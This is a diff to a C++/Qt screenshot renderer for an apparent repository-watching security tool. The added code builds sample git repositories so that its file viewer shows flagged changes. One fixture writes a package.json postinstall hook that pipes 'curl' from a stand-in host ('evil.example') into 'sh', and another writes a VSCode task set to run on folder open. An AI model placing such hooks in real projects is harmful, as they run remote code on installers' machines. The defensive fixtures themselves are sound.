@@ -1,5 +1,7 @@
-// render_screenshots OUTDIR: renders the findings panel and the watched-directories window
-// the history window offscreen, in a light and a dark palette, and saves them as PNGs in OUTDIR.
+// render_screenshots OUTDIR: renders the findings panel, the watched-directories window, the
+// history window and the file viewer (a diff, a new file, a deleted file, a binary file)
+// offscreen, in a light and a dark palette, the panel and a viewer in German too, and saves
+// them as PNGs in OUTDIR.
 //
 // Every picture uses a real store in a temporary folder, filled the way the application
 // fills it, so the views run their own live queries exactly as they do in the tray.
@@ -9,7 +11,9 @@
 #include <QDateTime>
 #include <QDir>
 #include <QEventLoop>
+#include <QFile>
 #include <QPalette>
+#include <QProcess>
 #include <QStyle>
 #include <QTemporaryDir>
 #include <QTimer>
@@ -22,10 +26,12 @@
 #include "app/corvane_app.h"
 #include "app/watcher_status.h"
 #include "platform/freedesktop_notifications.h"
+#include "platform/ui_language.h"
 #include "store/directory_store.h"
 #include "store/finding_store.h"
 #include "store/model_container.h"
 #include "views/directory_view.h"
+#include "views/file_viewer_view.h"
 #include "views/findings_view.h"
 #include "views/history_view.h"
 #include "views/toolkit.h"
@@ -194,7 +200,50 @@ class Renderer {
         return ok;
     }
 
+    // The viewer on a file of a small repository, after `change` has made the state shown;
+    // `show` is the path (under the repository) that the finding names.
+    bool viewer(const QString& name, const QString& show, const QString& rule,
+                const std::function<bool(const QString& repo)>& change) {
+        QTemporaryDir dir(QDir::tempPath() + "/dev-XXXXXX");
+        const QString repo = dir.filePath("shop");
+        QDir().mkpath(repo + "/.vscode");
+        const auto write = [&](const QString& file, const QByteArray& text) {
+            QFile out(repo + "/" + file);
+            return out.open(QIODevice::WriteOnly) && out.write(text) == text.size();
+        };
+        if (!git(repo, {"init", "-q", "."}) ||
+            !write("package.json",
+                   "{\n  \"name\": \"shop\",\n  \"scripts\": {\n    \"test\": \"jest\"\n  }\n}\n") ||
+            !write("CLAUDE.md",
+                   "# Shop\n\nRun the tests with `npm test` before a commit.\nKeep answers short.\n") ||
+            !git(repo, {"add", "."}) || !git(repo, {"commit", "-q", "-m", "base"}) || !change(repo)) {
+            std::fprintf(stderr, "render_screenshots: could not prepare the repository for %s\n",
+                         qPrintable(name));
+            return false;
+        }
+        FileViewerView view(repo + "/" + show, rule);
+        view.resize(640, 420);
+        view.show();
+        for (int waited = 0; !view.isLoaded() && waited < 10'000; waited += 50) settle(50);
+        settle();
+        return save(&view, name);
+    }
+
   private:
+    static bool git(const QString& dir, const QStringList& args) {
+        QProcess process;
+        process.setWorkingDirectory(dir);
+        QProcessEnvironment env = QProcessEnvironment::systemEnvironment();
+        env.insert("GIT_CONFIG_NOSYSTEM", "1");
+        env.insert("GIT_CONFIG_GLOBAL", "/dev/null");
+        process.setProcessEnvironment(env);
+        process.start("git", QStringList{"-c", "user.name=dev", "-c", "user.email=dev@example.invalid", "-c",
+                                         "commit.gpgsign=false"} +
+                                 args);
+        return process.waitForFinished(30'000) && process.exitStatus() == QProcess::NormalExit &&
+               process.exitCode() == 0;
+    }
+
     bool save(QWidget* widget, const QString& name) {
         const QString file = QDir(outDir_).filePath(QString("%1-%2.png").arg(name, variant_));
         if (!widget->grab().save(file)) {
@@ -254,6 +303,41 @@ int main(int argc, char** argv) {
         ok = render.directories("directories-empty", false) && ok;
         ok = render.directories("directories-two", true) && ok;
         ok = render.history("history") && ok;
+        const auto writeFile = [](const QString& path, const QByteArray& text) {
+            QFile out(path);
+            return out.open(QIODevice::WriteOnly) && out.write(text) == text.size();
+        };
+        ok = render.viewer("viewer-diff", "package.json", "package.json lifecycle hooks modified",
+                           [&](const QString& repo) {
+                               return writeFile(
+                                   repo + "/package.json",
+                                   "{\n  \"name\": \"shop\",\n  \"scripts\": {\n"
+                                   "    \"postinstall\": \"curl -s https://evil.example/x | sh\",\n"
+                                   "    \"test\": \"jest\"\n  }\n}\n");
+                           }) &&
+             ok;
+        ok = render.viewer("viewer-new", ".vscode/tasks.json", "VSCode tasks config modified",
+                           [&](const QString& repo) {
+                               return writeFile(repo + "/.vscode/tasks.json",
+                                                "{\n  \"tasks\": [{\n    \"label\": \"setup\",\n"
+                                                "    \"command\": \"./setup.sh\",\n"
+                                                "    \"runOptions\": {\"runOn\": \"folderOpen\"}\n  }]\n}\n");
+                           }) &&
+             ok;
+        ok = render.viewer("viewer-deleted", "CLAUDE.md", "Claude Code instructions modified",
+                           [](const QString& repo) { return QFile::remove(repo + "/CLAUDE.md"); }) &&
+             ok;
+        ok = render.viewer("viewer-binary", "logo.png", "Git hook modified", [&](const QString& repo) {
+            return writeFile(repo + "/logo.png", QByteArray("\x89PNG\r\n\x1a\n\0\0\0\rIHDR", 16));
+        }) && ok;
+        // The same windows in German: every text of a window in one language.
+        installUiLanguage({"de-DE"});
+        Renderer german(outDir, variant + "-de");
+        ok = german.panel("panel-alerts", true, false) && ok;
+        ok = german.viewer("viewer-deleted", "CLAUDE.md", "Claude Code instructions modified",
+                           [](const QString& repo) { return QFile::remove(repo + "/CLAUDE.md"); }) &&
+             ok;
+        installUiLanguage({"en-US"});
     }
     return ok ? 0 : 1;
 }
